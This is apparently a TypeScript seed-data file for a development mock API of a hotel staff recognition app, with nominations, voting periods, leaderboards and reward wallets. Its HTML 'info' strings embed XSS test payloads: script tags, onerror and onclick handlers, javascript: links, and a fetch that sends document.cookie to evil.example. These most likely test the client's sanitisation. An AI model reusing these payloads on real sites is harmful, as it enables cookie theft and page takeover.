/**
 * Seed data of the recognition routes: the programmes, the award programme's
 * values, nominations and review ballots, Moments, and the Lumo Dollars
 * wallets. Two switches, read when the data is seeded (so after each reset):
 * DEVAPI_NOMINATIONS_OPEN=0 closes the nomination period and
 * DEVAPI_VOTING_OPEN=0 closes the (programme-wide) voting period.
 */
import { seedUsers, type Flag, type SeedUser } from '../seed';
import { defineData } from '../state';

export const isFlagSet = (flag: Flag | undefined): boolean =>
  flag === true || (typeof flag === 'number' && flag !== 0) || (typeof flag === 'string' && flag !== '');

export const PROGRAMS = [
  { path: 'Botb', name: 'Vezu Do Riv Arid' },
  { path: 'Moments', name: 'Moments' },
];

/** The current quarter and the one before, whose voting has ended. */
export const VOTING_PERIODS = [
  { quarter: 2, year: 2026, display: 'Q2 2026', open: false },
  { quarter: 3, year: 2026, display: 'Q3 2026', open: true },
];

const VIDEO = 'https://fast.wistia.net/embed/iframe/lh4k2m9q';

export const VALUES = [
  {
    category_id: 1,
    name: 'Guest First',
    question_1: 'How did the nominee put a guest first?',
    question_2: 'What difference did it make to the guest?',
    info:
      '<h3>Guest First</h3><p>We <b>anticipate</b> what our guests need.</p>' +
      '<script>document.body.innerHTML = "taken over"</script>' +
      '<img src="x" onerror="alert(1)">' +
      '<p><a href="javascript:alert(document.cookie)">Read more</a> or see <a href="https://www.larkhaven.com/values">our values</a>.</p>' +
      `<iframe src="${VIDEO}" width="100%" height="200" allowfullscreen></iframe>`,
  },
  {
    category_id: 2,
    name: 'One Team',
    question_1: 'How did the nominee help the team?',
    question_2: 'Who else benefited?',
    info: '<h3>One Team</h3><p>We win <i>together</i>.</p><form action="https://evil.example/"><input name="pw"></form><iframe src="https://evil.example/frame"></iframe>',
  },
  {
    category_id: 3,
    name: 'Own It',
    question_1: 'What did the nominee take ownership of?',
    question_2: 'What was the result?',
    info: '<h3>Own It</h3><p onclick="alert(1)">We do what we say.</p>',
  },
];

/** Who may be nominated for which value: everyone for all three, with two exceptions. */
export function categoriesFor(username: string): number[] {
  if (username === 'taylor.reed') return [];
  if (username === 'priya.patel') return [1, 2];
  return VALUES.map((value) => value.category_id);
}

export interface StoredNomination {
  nomination_id: number;
  category_id: number;
  date_added: string;
  nominee: string;
  nominatedBy: string;
  answer_1: string;
  answer_2: string;
}

const fullname = (username: string) => seedUsers.find((user) => user.username === username)?.fullname ?? username;

export interface BotbState {
  nominationsOpen: boolean;
  votingOpen: boolean;
  nominations: StoredNomination[];
  nextNominationId: number;
  /** reviewer -> category -> nominee -> rank */
  votes: Record<string, Record<number, Record<string, number>>>;
}

export const botbData = defineData('recognition.botb', (): BotbState => ({
  nominationsOpen: process.env.DEVAPI_NOMINATIONS_OPEN !== '0',
  votingOpen: process.env.DEVAPI_VOTING_OPEN !== '0' && VOTING_PERIODS[VOTING_PERIODS.length - 1]!.open,
  nominations: [
    { nomination_id: 501, category_id: 1, date_added: '09/02/2026', nominee: 'alex.morgan', nominatedBy: 'dana.whitfield', answer_1: 'Found a lost passport at midnight.', answer_2: 'The guest made the flight.' },
    { nomination_id: 502, category_id: 1, date_added: '09/05/2026', nominee: 'sam.carter', nominatedBy: 'alex.morgan', answer_1: 'Rebooked a wedding party after a storm.', answer_2: 'Every guest had a room.' },
    { nomination_id: 503, category_id: 1, date_added: '09/07/2026', nominee: 'maria.santos', nominatedBy: 'jonas.berg', answer_1: 'Taught a nervous guest to swim.', answer_2: 'She came back the next year.' },
    { nomination_id: 504, category_id: 1, date_added: '09/09/2026', nominee: 'jonas.berg', nominatedBy: 'maria.santos', answer_1: 'Calm during a reef rescue.', answer_2: 'Everyone came home safe.' },
    { nomination_id: 505, category_id: 2, date_added: '09/10/2026', nominee: 'priya.patel', nominatedBy: 'nadia.brooks', answer_1: 'Covered three shifts in a week.', answer_2: 'The whole housekeeping team.' },
    { nomination_id: 506, category_id: 2, date_added: '09/11/2026', nominee: 'lee.okafor', nominatedBy: 'priya.patel', answer_1: 'Trained the new banquet staff.', answer_2: 'Two new colleagues.' },
  ],
  nextNominationId: 600,
  votes: {},
}));

/** A value's ballot: one entry per nominee with a nomination for it, in order of the first nomination. */
export function ballotOf(state: BotbState, categoryId: number) {
  const current = VOTING_PERIODS[VOTING_PERIODS.length - 1]!;
  const seen = new Set<string>();
  return state.nominations
    .filter((nomination) => nomination.category_id === categoryId)
    .filter((nomination) => (seen.has(nomination.nominee) ? false : (seen.add(nomination.nominee), true)))
    .map((nomination) => {
      const user = seedUsers.find((candidate) => candidate.username === nomination.nominee);
      return {
        nominee_id: nomination.nominee,
        nomineeName: fullname(nomination.nominee),
        property_id: user?.propertyCode ?? '',
        quarter: current.quarter,
        year: current.year,
      };
    });
}

export function nominationReply(nomination: StoredNomination) {
  const value = VALUES.find((entry) => entry.category_id === nomination.category_id);
  return {
    nomination_id: nomination.nomination_id,
    date_added: nomination.date_added,
    nomineeName: fullname(nomination.nominee),
    nominatedByName: fullname(nomination.nominatedBy),
    valueName: value?.name ?? '',
    question_1: value?.question_1 ?? '',
    answer_1: nomination.answer_1,
    question_2: value?.question_2 ?? '',
    answer_2: nomination.answer_2,
  };
}

export const WINNERS = {
  quarterDisplay: 'Q2 2026',
  results: [
    { nominee_id: 'maria.santos', nomineeName: 'Maria Santos', nomineeTitle: 'Pool Attendant', valueName: 'Guest First' },
    { nominee_id: 'dana.whitfield', nomineeName: 'Dana Whitfield', nomineeTitle: 'Front Office Manager', valueName: 'One Team' },
    { nominee_id: 'jonas.berg', nomineeName: 'Jonas Berg', nomineeTitle: 'Dive Instructor', valueName: 'Own It' },
  ],
};

// ----- Moments ----------------------------------------------------------------------

const moment = (username: string, departmentName: string, count: number) => {
  const user = seedUsers.find((candidate) => candidate.username === username) as SeedUser;
  return { nominee_id: username, nomineeName: user.fullname, nomineeTitle: user.title, departmentName, count, avatar: user.avatar };
};

export const LEADERBOARD = [moment('alex.morgan', 'Front Office', 14), moment('maria.santos', 'Recreation', 11), moment('sam.carter', 'Guest Services', 9)];

export const MOMENTS_YEARS = [
  { label: '2026', value: '2026' },
  { label: '2025', value: '2025' },
];
export const MOMENTS_QUARTERS = [
  { label: 'Q2 2026', value: '2026-Q2' },
  { label: 'Q1 2026', value: '2026-Q1' },
  { label: 'Q4 2025', value: '2025-Q4' },
];

export const ANNUAL_WINNERS: Record<string, ReturnType<typeof moment>[]> = {
  '2025': [moment('dana.whitfield', 'Front Office', 52), moment('jonas.berg', 'Recreation', 47)],
  '2026': [moment('alex.morgan', 'Front Office', 38)],
};
export const QUARTERLY_WINNERS: Record<string, ReturnType<typeof moment>[]> = {
  '2026-Q2': [moment('maria.santos', 'Recreation', 12), moment('sam.carter', 'Guest Services', 10)],
  '2026-Q1': [moment('alex.morgan', 'Front Office', 15)],
  '2025-Q4': [],
};

export const MOMENTS_INFO =
  '<h3>Moments</h3><p>Every time a colleague makes a guest&#39;s day, tell us about it.</p>' +
  '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
  '<img src="https://evil.example/pixel.gif" onerror="alert(1)">' +
  '<p><a href="javascript:alert(1)">Tap me</a> · <a href="https://www.larkhaven.com/moments">How Moments work</a></p>' +
  `<iframe src="${VIDEO}" width="100%" height="200"></iframe>`;

// ----- Lumo Dollars -----------------------------------------------------------------

export interface HistoryEntry {
  dollar_id: number;
  amount: string;
  date_added: string;
  programName: string;
  status: string;
  reference: string;
}

export interface OpenRedemption {
  reference: string;
  amount: string;
  date_added: string;
  username: string;
}

export interface Wallet {
  balance: number;
  history: HistoryEntry[];
  redemptions: OpenRedemption[];
}

export interface WalletState {
  wallets: Record<string, Wallet>;
  nextDollarId: number;
  nextReference: number;
}

export const walletData = defineData('recognition.wallets', (): WalletState => ({
  wallets: {
    'sam.carter': {
      balance: 250,
      history: [
        { dollar_id: 9001, amount: '300', date_added: '07/01/2026', programName: 'Moments', status: 'allocated', reference: '' },
        { dollar_id: 9002, amount: '25', date_added: '07/15/2026', programName: '-', status: 'given', reference: '' },
        { dollar_id: 9003, amount: '40', date_added: '08/02/2026', programName: 'Vezu Do Riv Arid', status: 'received', reference: '' },
        { dollar_id: 9004, amount: '15', date_added: '08/20/2026', programName: '-', status: 'settled', reference: 'LD-1001' },
        { dollar_id: 9005, amount: '50', date_added: '09/01/2026', programName: '-', status: 'redeemCancelled', reference: 'LD-1002' },
        { dollar_id: 9006, amount: '50', date_added: '09/03/2026', programName: '-', status: 'redeemed', reference: 'LD-1003' },
      ],
      redemptions: [{ reference: 'LD-1003', amount: '50', date_added: '09/03/2026', username: 'sam.carter' }],
    },
    'chris.nakamura': { balance: 100, history: [], redemptions: [] },
  },
  nextDollarId: 9100,
  nextReference: 1100,
}));

export const balanceDisplay = (balance: number) => `${balance.toLocaleString('en-US')} LD`;

/** Today as "MM/DD/YYYY". */
export function today(): string {
  const now = new Date();
  const pad = (n: number) => String(n).padStart(2, '0');
  return `${pad(now.getMonth() + 1)}/${pad(now.getDate())}/${now.getFullYear()}`;
}
